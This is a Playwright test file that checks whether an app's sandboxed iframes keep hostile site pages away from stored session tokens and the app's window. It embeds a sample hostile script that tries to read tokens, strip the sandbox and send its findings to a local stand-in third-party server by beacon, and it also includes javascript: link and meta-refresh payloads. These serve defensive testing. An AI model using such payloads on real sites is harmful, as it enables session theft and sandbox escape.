import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { StandinHandle } from '../standin/testing';
import { expect, type Page, test } from './fixtures';
import { openDrawer } from './steps';

/**
 * Another origin, as a third party's server would be: "localhost" is not the stand-in's
 * "127.0.0.1", so the browser counts it as a site of its own. It records what reaches it.
 */
interface ThirdParty {
  origin: string;
  paths: string[];
  stop(): Promise<void>;
}

async function startThirdParty(): Promise<ThirdParty> {
  const paths: string[] = [];
  const server: Server = createServer((req, res) => {
    paths.push(req.url ?? '');
    const name = (req.url ?? '').replace(/\W+/g, '_');
    res.writeHead(200, {
      'content-type': 'application/javascript',
      'access-control-allow-origin': '*',
    });
    res.end(`window.__loaded = (window.__loaded || []).concat(${JSON.stringify(name)});`);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://localhost:${port}`,
    paths,
    stop: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

let third: ThirdParty;
test.beforeAll(async () => {
  third = await startThirdParty();
});
test.afterAll(async () => {
  await third.stop();
});
test.beforeEach(() => {
  third.paths.length = 0;
});

/** The site's page at `paths` answers with `body` for this test. */
function sitePageHolds(standin: StandinHandle, paths: string[], title: string, body: string): void {
  const page = `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title>
<meta name="viewport" content="width=device-width, initial-scale=1"></head>
<body style="font-family: sans-serif; padding: 90px 16px 16px">${body}</body></html>`;
  for (const path of paths) {
    standin.script('GET', path, {
      status: 200,
      body: page,
      headers: { 'content-type': 'text/html; charset=utf-8' },
      times: 10,
    });
  }
}

/** The site's About page answers with `body` for this test. */
function aboutPageHolds(standin: StandinHandle, body: string): void {
  sitePageHolds(standin, ['/site', '/site/'], 'About', body);
}

/**
 * What a hostile script of a site page tries, written into #result: read the tokens (its own
 * storage, the app's), move the app, take off its own sandbox; whatever it got it sends off.
 */
const PRYING_SCRIPT = (thirdOrigin: string) => `<script>
  var found = [];
  function tryTo(name, work) {
    try { var got = work(); found.push(name + ': ' + (got ? 'got ' + got : 'nothing')); }
    catch (e) { found.push(name + ': refused'); }
  }
  tryTo('own storage', function () { return localStorage.getItem('tarnvale.secret.access'); });
  tryTo('app storage', function () { return parent.localStorage.getItem('tarnvale.secret.access'); });
  tryTo('app window', function () { parent.eval("location.hash = 'taken'"); return 'in'; });
  tryTo('own sandbox', function () { frameElement.removeAttribute('sandbox'); return 'off'; });
  navigator.sendBeacon('${thirdOrigin}/beacon?' + encodeURIComponent(found.join('; ')));
  document.getElementById('result').textContent = found.join('; ');
</script>`;

const REFUSED_ALL =
  'own storage: refused; app storage: refused; app window: refused; own sandbox: refused';

test("a site page's script reaches neither the stored session nor the app's window", async ({
  signedInPage: page,
  standin,
  seededMember,
  shot,
}) => {
  aboutPageHolds(
    standin,
    `<h1 id="ready">About Tarnvale</h1><p id="result">…</p>${PRYING_SCRIPT(third.origin)}`,
  );
  const before = await appState(page);
  const frame = await openAbout(page);
  await expect(frame.locator('#result')).toHaveText(REFUSED_ALL);
  await shot('about page kept out of the app');

  await expect.poll(() => third.paths.filter((p) => p.startsWith('/beacon'))).toHaveLength(1);
  const sent = decodeURIComponent(third.paths.find((p) => p.startsWith('/beacon'))!);
  expect(sent).not.toContain(seededMember.access);
  expect(sent).not.toContain(seededMember.refresh);
  expect((await appState(page)).url).toBe(before.url);
  expect(await page.locator('[data-testid="webview"] iframe').getAttribute('sandbox')).toBe(
    'allow-scripts allow-forms',
  );
});

test('the Terms page cannot take off its sandbox and escape with a reload', async ({
  pastIntroPage: page,
  standin,
  shot,
}) => {
  sitePageHolds(
    standin,
    ['/site/terms/', '/site/terms'],
    'Terms',
    `<h1 id="ready">Terms of use</h1><p id="result">…</p>${PRYING_SCRIPT(third.origin)}
<script>
  // Once out of the sandbox a reload would give the page the app's origin.
  try { frameElement.removeAttribute('sandbox'); location.reload(); } catch (e) {}
</script>`,
  );
  await page.getByText('Terms & Conditions', { exact: true }).click();
  const frame = page.frameLocator('iframe[title="Terms & Conditions"]');
  await expect(frame.locator('#result')).toHaveText(REFUSED_ALL);
  await expect(page.locator('iframe[title="Terms & Conditions"]')).toHaveAttribute(
    'sandbox',
    'allow-scripts allow-forms',
  );
  await shot('terms page kept out of the app');
  // The page was loaded once: no reload got it out.
  expect(standin.requests.filter((r) => r.path.startsWith('/site/terms'))).toHaveLength(1);
});

async function openAbout(page: Page) {
  await openDrawer(page);
  await page.getByText('welcome', { exact: true }).click();
  // The tree tab's frame (and the preloader's) stay beneath the site's page.
  const frame = page.frameLocator('[data-testid="webview"] iframe');
  await expect(frame.locator('#ready')).toBeVisible();
  return frame;
}

const appState = (page: Page) =>
  page.evaluate(() => ({
    url: location.href,
    storage: Object.fromEntries(Object.entries(localStorage)),
  }));

test("the tree page's script cannot load a third-party address the blocker names", async ({
  signedInPage: page,
  standin,
  shot,
}) => {
  // The tree page's frame stays on the app's origin, under the app's service worker.
  standin.script('GET', '/site/tree/*', {
    status: 200,
    headers: { 'content-type': 'text/html; charset=utf-8' },
    times: 5,
    body: `<!doctype html><html><head><meta charset="utf-8"><title>Tree</title></head>
<body style="font-family: sans-serif; padding: 16px"><h1 id="ready">The family tree</h1>
<div id="ad-slot">no advert</div>
<script src="${third.origin}/lib/widget.js"></script>
<script>
  var s = document.createElement('script');
  s.src = '${third.origin}/ads/banner.js';
  s.onerror = function () { document.getElementById('ad-slot').textContent = 'advert blocked'; };
  document.head.appendChild(s);
  fetch('${third.origin}/track/ADS?id=1').catch(function () {});
</script></body></html>`,
  });
  await page.reload();
  const tree = page.locator('[data-testid="tree-webview"] iframe').first();
  await expect(tree).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-forms');
  const frame = page.frameLocator('[data-testid="tree-webview"] iframe').first();
  await expect(frame.locator('#ad-slot')).toHaveText('advert blocked');
  await shot('tree page without its advert');

  // The third party's plain script came; nothing the rule names did.
  await expect.poll(() => third.paths).toContain('/lib/widget.js');
  expect(third.paths.filter((p) => /ads/i.test(p))).toEqual([]);
  const loaded = await frame
    .locator('body')
    .evaluate(() => (window as { __loaded?: string[] }).__loaded);
  expect(loaded).toEqual(['_lib_widget_js']);
});

test('a javascript: link, a script navigation and a refresh to another origin leave the app alone and the frame on its page', async ({
  signedInPage: page,
  standin,
  shot,
}) => {
  aboutPageHolds(
    standin,
    `<h1 id="ready">About Tarnvale</h1>
<p><a id="run" href="javascript:parent.localStorage.setItem('tarnvale.session', '{}'); parent.location.hash = 'taken'">Run a script</a></p>
<p><button id="go" onclick="location.href = '${third.origin}/away'">Go away</button></p>
<p><button id="refresh" onclick="document.head.insertAdjacentHTML('beforeend', '<meta http-equiv=refresh content=&quot;0;url=${third.origin}/refreshed&quot;>')">Refresh away</button></p>
<p><button id="assign" onclick="window.location.assign('${third.origin}/assigned')">Assign away</button></p>`,
  );
  const frame = await openAbout(page);
  const before = await appState(page);

  await frame.locator('#run').click();
  await frame.locator('#go').click();
  await frame.locator('#refresh').click();
  await frame.locator('#assign').click();
  // Each navigation reaches the other origin, and the About page is put back after each one.
  const aboutLoads = () => standin.requests.filter((r) => /^\/site\/?$/.test(r.path)).length;
  await expect.poll(() => [...third.paths].sort()).toEqual(['/assigned', '/away', '/refreshed']);
  await expect.poll(aboutLoads).toBe(1 + third.paths.length);

  await expect(frame.locator('#ready')).toBeVisible();
  expect(await frame.locator('body').evaluate(() => location.pathname)).toMatch(/^\/site\/?$/);
  // The frame is watched only from outside: a page it moves to is seen once it has come, and
  // the About page is then put back. Nothing of the app's went with those requests.
  expect(third.paths.filter((p) => !['/away', '/refreshed', '/assigned'].includes(p))).toEqual([]);
  // Put back each time, the About page was shown again.
  expect(aboutLoads()).toBeGreaterThan(1);
  expect(await appState(page)).toEqual(before);
  await expect(page.getByText('About', { exact: true }).first()).toBeVisible();
  await shot('about page still shown');
});

test("the site's own pages show in their frames, links and all", async ({
  pastIntroPage: page,
  shot,
}) => {
  await page.getByText('Privacy Policy', { exact: true }).click();
  const privacy = page.frameLocator('iframe[title="Privacy Policy"]');
  await expect(privacy.getByRole('heading', { name: 'Privacy Policy' })).toBeVisible();
  await expect(page.getByTestId('page-progress')).toHaveCount(0);
  await shot('privacy page');
  // The page from the sign-in screen may follow its links.
  await privacy.getByRole('link', { name: 'Terms & Conditions' }).click();
  await expect(privacy.getByRole('heading', { name: 'Terms & Conditions' })).toBeVisible();
  await shot('terms page through its link');
});

test("the drawer's About page shows under the logo, and stays", async ({
  signedInPage: page,
  standin,
  shot,
}) => {
  await openDrawer(page);
  await page.getByText('welcome', { exact: true }).click();
  const about = page.frameLocator('[data-testid="webview"] iframe');
  await expect(about.getByRole('heading', { name: 'Welcome to Tarnvale' })).toBeVisible();
  await expect(page.getByText('Please Wait...!')).toHaveCount(0);
  await shot('about page');
  // The drawer's page stays the one loaded: a link followed is put back.
  const aboutLoads = () => standin.requests.filter((r) => /^\/site\/?$/.test(r.path)).length;
  const shown = aboutLoads();
  await about.getByRole('link', { name: 'Privacy Policy' }).click();
  await expect
    .poll(() => standin.requests.filter((r) => r.path.startsWith('/site/privacy')).length)
    .toBe(1);
  await expect.poll(aboutLoads).toBe(shown + 1);
  await expect(about.getByRole('heading', { name: 'Welcome to Tarnvale' })).toBeVisible();
  await expect(about.getByRole('heading', { name: 'Privacy Policy' })).toHaveCount(0);
});
